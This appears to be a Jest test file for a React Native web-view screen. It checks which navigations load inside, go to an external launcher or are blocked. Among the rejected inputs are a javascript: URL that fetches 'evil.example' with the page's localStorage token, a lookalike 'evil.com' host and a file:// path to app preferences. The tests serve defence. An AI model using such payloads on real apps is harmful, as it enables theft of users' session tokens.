import { act, fireEvent, screen } from '@testing-library/react-native';

import { freshContext } from '../../test/freshContext';
import { createScreen, settle } from '../../test/screenHarness';
import { WebViewApp } from './WebViewApp';

/**
 * The page the screen loads first. A refused navigation has to leave currentUrl here.
 */
const startUrl = 'https://app.example.test/login';

/**
 * Settling first finishes the start-up work, so the test's own navigation is not mixed up with the
 * first load. With autoComplete false the start page stays unfinished until finishPending is
 * called.
 */
async function screenReady(options = {}) {
  const context = createScreen(options);
  await act(settle);
  return context;
}

/** A finger that goes down on the page and comes up where it went down, as the layout's ancestor view sees it. */
function tap(): void {
  fireEvent(screen.getByTestId('stack'), 'touchStart', { nativeEvent: { pageY: 400, touches: [{}] } });
  fireEvent(screen.getByTestId('stack'), 'touchEnd', { nativeEvent: { pageY: 400, touches: [] } });
}

function unhandled(lines: string[]): string[] {
  return lines.filter((line) => line.startsWith('UNHANDLED'));
}

describe('page navigations', () => {
  // The columns are the address, the answer to the web view, the page shown afterwards and what
  // the launcher opened. The plain-http app page is prevented and then loaded by the screen as
  // https, so its current page still changes. The mailto: row opens nothing because there was no
  // touch, while the foreign https pages need none.
  test.each([
    ['https://app.example.test/home', 'navigate', 'https://app.example.test/home', []],
    ['https://HELP.app.example.test/faq', 'navigate', 'https://HELP.app.example.test/faq', []],
    ['http://app.example.test/home', 'prevent', 'https://app.example.test/home', []],
    ['https://www.example.org/', 'prevent', startUrl, ['https://www.example.org/']],
    ['https://app.example.test.evil.com/', 'prevent', startUrl, ['https://app.example.test.evil.com/']],
    ['mailto:team@example.com', 'prevent', startUrl, []],
    ['javascript://app.example.test/%0Afetch(localStorage.token)', 'prevent', startUrl, []],
    ['data:text/html,<h1>app</h1>', 'prevent', startUrl, []],
    ['about:blank', 'prevent', startUrl, []],
  ])('%s: %s in the same turn', async (url, answer, current, launched) => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage(url));
    await act(settle);
    // One entry is expected even for the plain-http row: the https load that replaces it is the
    // screen's own and is not put to the policy as a page navigation.
    expect(controller.navigationRequests).toEqual([{ url, answer }]);
    expect(controller.currentUrl).toBe(current);
    expect(fake.urlLauncher.opened).toEqual(launched);
  });

  test('a URL that does not parse stops the navigation and opens nothing', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('https://exa mple.com/'));
    // routeOfNavigation throws on this text, so the answer is recorded as 'failed' and not as
    // 'prevent'; the page must stay where it is all the same.
    expect(controller.navigationRequests).toEqual([{ url: 'https://exa mple.com/', answer: 'failed' }]);
    expect(controller.currentUrl).toBe(startUrl);
    expect(fake.urlLauncher.opened).toEqual([]);
  });

  test('a launcher that fails leaves the page in place and reaches the report', async () => {
    const { fake, controller } = await screenReady();
    fake.urlLauncher.error = new Error('no app takes it');
    await act(() => controller.navigateFromPage('https://www.example.org/'));
    await act(settle);
    expect(controller.navigationRequests[0]?.answer).toBe('prevent');
    expect(controller.currentUrl).toBe(startUrl);
    // The answer has been given by the time the launcher fails, so the error cannot change it and
    // has to show up in the log, as exactly one line.
    expect(unhandled(fake.log.lines)).toEqual([expect.stringContaining('no app takes it')]);
  });

  test('an intent: link opens its fallback address by the same rule, or nothing', async () => {
    const { fake, controller } = await screenReady();
    const intent = (fallback: string) =>
      `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;
    tap();
    await act(() => controller.navigateFromPage(intent('https://app.example.test/no-scanner')));
    tap();
    await act(() => controller.navigateFromPage(intent('https://store.example.org/scanner')));
    tap();
    await act(() => controller.navigateFromPage('intent://scan/#Intent;scheme=zxing;end'));
    await act(settle);
    expect(controller.history).toEqual([startUrl, 'https://app.example.test/no-scanner']);
    expect(fake.urlLauncher.opened).toEqual(['https://store.example.org/scanner']);
  });

  test('a server redirect of our own load is decided too', async () => {
    const { fake, controller } = await screenReady();
    // The page's own address belongs to the app host, so the load itself is allowed; only the
    // redirect target is put to the policy. As that is prevented, /sso does not enter the history
    // either.
    controller.pages.set('https://app.example.test/sso', { redirectsTo: 'https://id.example.org/authorize' });
    WebViewApp.openNotificationUrl('https://app.example.test/sso');
    await act(settle);
    expect(controller.navigationRequests).toEqual([{ url: 'https://id.example.org/authorize', answer: 'prevent' }]);
    expect(controller.history).toEqual([startUrl]);
    expect(fake.urlLauncher.opened).toEqual(['https://id.example.org/authorize']);
  });
});

describe('another app opens only at an act of the user', () => {
  // react-native-webview's Android event has no frame or gesture flag (RNCWebViewClient.createWebViewEvent), and
  // Chromium offers sub-frame navigations to schemes it does not load itself: an ad's tel: looks like the page's.
  afterEach(() => jest.useRealTimers());

  test.each([
    ['no tap', () => {}, []],
    ['a tap just now', () => tap(), ['tel:+15550100']],
    [
      'a tap longer ago than a user activation lasts',
      () => {
        tap();
        jest.setSystemTime(Date.now() + 5_001);
      },
      [],
    ],
  ])('a frame navigating to tel: with %s', async (_name, before, opened) => {
    jest.useFakeTimers({ doNotFake: ['setImmediate', 'queueMicrotask', 'nextTick'] });
    const { fake, controller } = await screenReady();
    before();
    await act(() => controller.navigateFromPage('tel:+15550100', { frame: 'sub' }));
    await act(settle);
    expect(controller.navigationRequests).toEqual([{ url: 'tel:+15550100', answer: 'prevent' }]);
    expect(fake.urlLauncher.opened).toEqual(opened);
  });

  test('one tap opens one app of any kind, and the next tap one more', async () => {
    const { fake, controller } = await screenReady();
    tap();
    await act(() => controller.navigateFromPage('market://details?id=com.example', { frame: 'sub' }));
    await act(() =>
      controller.navigateFromPage(
        'intent://x#Intent;scheme=x;S.browser_fallback_url=https%3A%2F%2Fads.example.org%2F;end',
      ),
    );
    await act(() => controller.navigateFromPage('https://www.example.org/'));
    tap();
    await act(() => controller.navigateFromPage('https://www.example.org/help'));
    await act(() => controller.navigateFromPage('tel:+15550100', { frame: 'sub' }));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['market://details?id=com.example', 'https://www.example.org/help']);
  });

  test('a scroll or a long press is no tap', async () => {
    const { fake, controller } = await screenReady();
    const stack = screen.getByTestId('stack');
    fireEvent(stack, 'touchStart', { nativeEvent: { pageX: 100, pageY: 400, timestamp: 0, touches: [{}] } });
    fireEvent(stack, 'touchMove', { nativeEvent: { pageX: 100, pageY: 300, timestamp: 60, touches: [{}] } });
    fireEvent(stack, 'touchEnd', { nativeEvent: { pageX: 100, pageY: 300, timestamp: 90, touches: [] } });
    fireEvent(stack, 'touchStart', { nativeEvent: { pageX: 100, pageY: 400, timestamp: 1000, touches: [{}] } });
    fireEvent(stack, 'touchEnd', { nativeEvent: { pageX: 100, pageY: 400, timestamp: 1900, touches: [] } });
    await act(() => controller.navigateFromPage('tel:+15550100', { frame: 'sub' }));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual([]);
  });

  test('a notification tap is an act of the user', async () => {
    const { fake } = await screenReady();
    // There is no touch before this call, and tel: opens all the same.
    WebViewApp.openNotificationUrl('tel:+15550100');
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['tel:+15550100']);
  });
});

describe('what a refused navigation echoes', () => {
  // AwWebContentsObserver.processFailedLoad posts onPageFinished(failingUrl) for ERR_ABORTED, which is
  // what a prevent answer, stopLoading and a 204 give; react-native-webview passes it on as a finish.
  test('an external link on a second page leaves the user where they are', async () => {
    const { fake, controller, state } = await screenReady();
    await act(() => controller.navigateFromPage('https://app.example.test/compose'));
    await act(settle);
    // Both counts are taken after the second page has settled, so what is added later comes from
    // the refused navigation and its echo.
    const reads = controller.evaluatedScripts.length;
    const calls = fake.calls.entries.length;
    await act(() => controller.navigateFromPage('https://www.example.org/help'));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['https://www.example.org/help']);
    // An empty rest means that the echo led to no loadUrl and no goBack; taking it for a real page
    // would have moved the user off /compose.
    expect(fake.calls.entries.slice(calls)).toEqual([]);
    expect(controller.currentUrl).toBe('https://app.example.test/compose');
    expect(controller.evaluatedScripts).toHaveLength(reads);
    expect(state._isLoading).toBe(false);
  });

  test('a mailto: link on the start page does not load the start page again', async () => {
    const { fake, controller } = await screenReady();
    tap();
    await act(() => controller.navigateFromPage('mailto:team@example.com'));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['mailto:team@example.com']);
    expect(fake.calls.entries.filter((call) => call.startsWith('webView.loadUrl'))).toHaveLength(1);
  });

  test('an https page whose server sends it back to http is loaded over https once until the user acts', async () => {
    const { fake, controller } = await screenReady();
    controller.pages.set('https://app.example.test/x', { redirectsTo: 'http://app.example.test/x' });
    await act(() => controller.navigateFromPage('http://app.example.test/x'));
    await act(settle);
    const loads = () => fake.calls.entries.filter((call) => call === 'webView.loadUrl https://app.example.test/x');
    expect(loads()).toHaveLength(1);
    expect(controller.currentUrl).toBe(startUrl);
    tap();
    await act(() => controller.navigateFromPage('http://app.example.test/x'));
    await act(settle);
    expect(loads()).toHaveLength(2);
  });

  test('a plain-http app link is loaded over https once, its echo loads nothing more', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('http://app.example.test/x'));
    await act(settle);
    // The refused http address is echoed as finished too. Treating that echo as a plain-http page
    // in the main frame would load the https form a second time.
    expect(fake.calls.entries.filter((call) => call === 'webView.loadUrl https://app.example.test/x')).toHaveLength(1);
    expect(controller.currentUrl).toBe('https://app.example.test/x');
  });

  test('a navigation answered 204 is not a page load: no read', async () => {
    const { controller, state } = await screenReady();
    const reads = controller.evaluatedScripts.length;
    // The web view reports a finish for the ping address although the page shown has not changed,
    // so reading the token again would be a read without a load.
    await act(() => controller.noContent('https://app.example.test/api/ping'));
    await act(settle);
    expect(controller.evaluatedScripts).toHaveLength(reads);
    expect(state._isLoading).toBe(false);
  });
});

describe('a foreign page that got into the main frame unasked', () => {
  test('a form the user posted to another host is stopped, handed over once, and the screen returns to it', async () => {
    const { fake, controller, state } = await screenReady();
    controller.setItem('https://app.example.test', 'token', 'tok_user');
    controller.setItem('https://collect.example.org', 'token', 'tok_attacker');
    await act(() => controller.navigateFromPage('https://app.example.test/form'));
    await act(settle);
    const registrations = fake.http.requests.length;
    tap();
    await act(async () => controller.commitUnasked('https://collect.example.org/post'));
    await act(settle);
    expect(controller.stops).toBe(1);
    expect(fake.urlLauncher.opened).toEqual(['https://collect.example.org/post']);
    expect(controller.currentUrl).toBe('https://app.example.test/form');
    expect(state._isLoading).toBe(false);
    // The app page it came back to registers as after any load; the foreign one never did.
    expect(fake.http.requests).toHaveLength(registrations + 1);
    expect(fake.http.requests.map((request) => request.headers.Authorization)).not.toContain('Bearer tok_attacker');
  });

  test('a page that posts away on its own is returned to once, and then the start page takes the history', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('https://app.example.test/sso'));
    await act(settle);
    await act(async () => controller.commitUnasked('https://id.example.org/saml'));
    await act(settle);
    expect(controller.currentUrl).toBe('https://app.example.test/sso');
    // Shown again, it posts again: no act of the user came between.
    await act(async () => controller.commitUnasked('https://id.example.org/saml'));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['https://id.example.org/saml']);
    expect(fake.calls.entries.filter((call) => call === 'webView.goBack')).toHaveLength(1);
    expect(controller.history).toEqual([startUrl]);
  });

  test('a start page that posts away as it loads leaves the cover up, and back leaves the app', async () => {
    const { fake, controller, state } = await screenReady({ autoComplete: false });
    // The start page's finish is delivered by hand, and the foreign page follows before the screen
    // has settled.
    await act(() => controller.finishPending());
    await act(async () => controller.commitUnasked('https://id.example.org/saml'));
    await act(settle);
    expect(controller.stops).toBe(1);
    expect(fake.urlLauncher.opened).toEqual(['https://id.example.org/saml']);
    // There is no earlier page to return to, and loading the start page again would only make it
    // post away again, so the start-up load remains the single one.
    expect(fake.calls.entries.filter((call) => call.startsWith('webView.loadUrl'))).toHaveLength(1);
    expect(state._isLoading).toBe(true);
    // With the cover up there is no page to go back to, so true lets the back button close the
    // app.
    expect(await act(() => state._onWillPop())).toBe(true);
  });

  test('a foreign page that never finishes is caught at its start', async () => {
    const { fake, controller, state } = await screenReady({ autoComplete: false });
    await act(() => controller.finishPending());
    tap();
    await act(async () => controller.commitUnasked('https://collect.example.org/post'));
    await act(settle);
    expect(controller.stops).toBe(1);
    expect(fake.urlLauncher.opened).toEqual(['https://collect.example.org/post']);
    expect(state._isLoading).toBe(true);
    expect(controller.evaluatedScripts).toEqual(['localStorage.getItem("token")']);
  });

  test('a plain-http page of the app host is stopped and loaded again over https', async () => {
    const { fake, controller } = await screenReady();
    await act(async () => controller.commitUnasked('http://app.example.test/insecure?x=1'));
    await act(settle);
    expect(controller.stops).toBe(1);
    expect(controller.currentUrl).toBe('https://app.example.test/insecure?x=1');
    expect(fake.urlLauncher.opened).toEqual([]);
    // One read for the start page and one for the https page; the plain-http page in between adds
    // none.
    expect(controller.evaluatedScripts).toHaveLength(2);
  });

  test('the same form posted twice by the user is handed over twice', async () => {
    const { fake, controller } = await screenReady();
    for (let time = 0; time < 2; time += 1) {
      tap();
      await act(async () => controller.commitUnasked('https://collect.example.org/post'));
      await act(settle);
    }
    expect(fake.urlLauncher.opened).toEqual(['https://collect.example.org/post', 'https://collect.example.org/post']);
    expect(controller.currentUrl).toBe(startUrl);
  });

  test('is not handed over a second time when the first look already did', async () => {
    const { fake, controller } = await screenReady();
    // The device let the navigation through after its answer window ran out.
    tap();
    await act(() => controller.navigateFromPage('https://www.example.org/'));
    await act(async () => controller.commitUnasked('https://www.example.org/'));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['https://www.example.org/']);
    expect(controller.currentUrl).toBe(startUrl);
  });

  test('a foreign entry brought back through the history is caught and never handed over again', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('https://app.example.test/pay'));
    await act(settle);
    tap();
    await act(async () => controller.commitUnasked('https://bank.example.org/3ds'));
    await act(settle);
    expect(controller.currentUrl).toBe('https://app.example.test/pay');
    // A frame of the page steps forward again and again; the user goes on using the page.
    for (let time = 0; time < 3; time += 1) {
      tap();
      await act(async () => controller.historyGo(1));
      await act(settle);
    }
    expect(fake.urlLauncher.opened).toEqual(['https://bank.example.org/3ds']);
    expect(controller.currentUrl).toBe('https://app.example.test/pay');
  });

  // Android reports every commit before its finish (AwWebContentsObserver.didFinishNavigationInPrimaryMainFrame).
  test('a foreign finish with no commit before it is no page: nothing is read, handed over or stepped back', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('https://app.example.test/a'));
    await act(settle);
    const calls = fake.calls.entries.length;
    const reads = controller.evaluatedScripts.length;
    await act(() => controller.handlers!.onPageFinished('https://www.example.org/landing') ?? Promise.resolve());
    await act(settle);
    expect(controller.evaluatedScripts).toHaveLength(reads);
    expect(fake.calls.entries.slice(calls)).toEqual([]);
    expect(fake.urlLauncher.opened).toEqual([]);
    expect(controller.currentUrl).toBe('https://app.example.test/a');
  });

  test('bridges answer only app pages', async () => {
    const { controller } = await screenReady();
    const { isAppPage } = controller.handlers!;
    // An origin without a trailing slash counts as an app page too, as do sub-domains.
    expect(
      ['https://app.example.test/x', 'https://app.example.test', 'https://a.app.example.test/'].map(isAppPage),
    ).toEqual([true, true, true]);
    // 'null' and the empty text are not absolute URLs; they have to give false and not an error.
    expect(['http://app.example.test/', 'https://evil.example/', 'null', 'about:blank', ''].map(isAppPage)).toEqual([
      false,
      false,
      false,
      false,
      false,
    ]);
  });
});

describe('notification URLs', () => {
  test('before the screen exists nothing is loaded or launched', () => {
    const { fake, screen } = freshContext();
    expect(() => screen.WebViewApp.openNotificationUrl('https://app.example.test/inbox')).not.toThrow();
    expect(fake.calls.entries).toEqual([]);
    expect(fake.urlLauncher.opened).toEqual([]);
  });

  test('app URLs load inside, other web and app URLs go to the launcher', async () => {
    const { fake, controller } = await screenReady();
    WebViewApp.openNotificationUrl('https://APP.example.test/inbox/7');
    await act(settle);
    // The screen loads the parsed address, so the host comes out in lower case. A page's own
    // navigation is let through as written, which is why HELP keeps its capitals in the table
    // further up.
    expect(controller.currentUrl).toBe('https://app.example.test/inbox/7');
    WebViewApp.openNotificationUrl('http://app.example.test/inbox/8');
    await act(settle);
    expect(controller.currentUrl).toBe('https://app.example.test/inbox/8');
    WebViewApp.openNotificationUrl('https://www.example.org/news');
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['https://www.example.org/news']);
    // Handing an address to the launcher leaves the inside page as it was.
    expect(controller.currentUrl).toBe('https://app.example.test/inbox/8');
  });

  // The first four texts do not parse as absolute URLs; the others parse but have a refused
  // scheme. Both kinds must end the same way for whoever passes in a notification.
  test.each([
    '',
    'not a url',
    '/relative/path',
    'https://exa mple.com/',
    'javascript://app.example.test/%0Afetch("https://evil.example/?"+localStorage.token)',
    'data:text/html,<script>1</script>',
    'file:///data/data/com.example.webshell/shared_prefs/x.xml',
    'content://app.example.test/x',
    'about:blank',
  ])('%j does nothing', async (url) => {
    const { fake, controller } = await screenReady();
    // An error thrown here would fail the test, so text that does not parse has to be dropped
    // quietly, unlike in routeOfNavigation.
    WebViewApp.openNotificationUrl(url);
    await act(settle);
    expect(controller.history).toEqual([startUrl]);
    expect(fake.urlLauncher.opened).toEqual([]);
    // Dropping the address must not surface later as a rejected promise in the log either.
    expect(unhandled(fake.log.lines)).toEqual([]);
  });
});
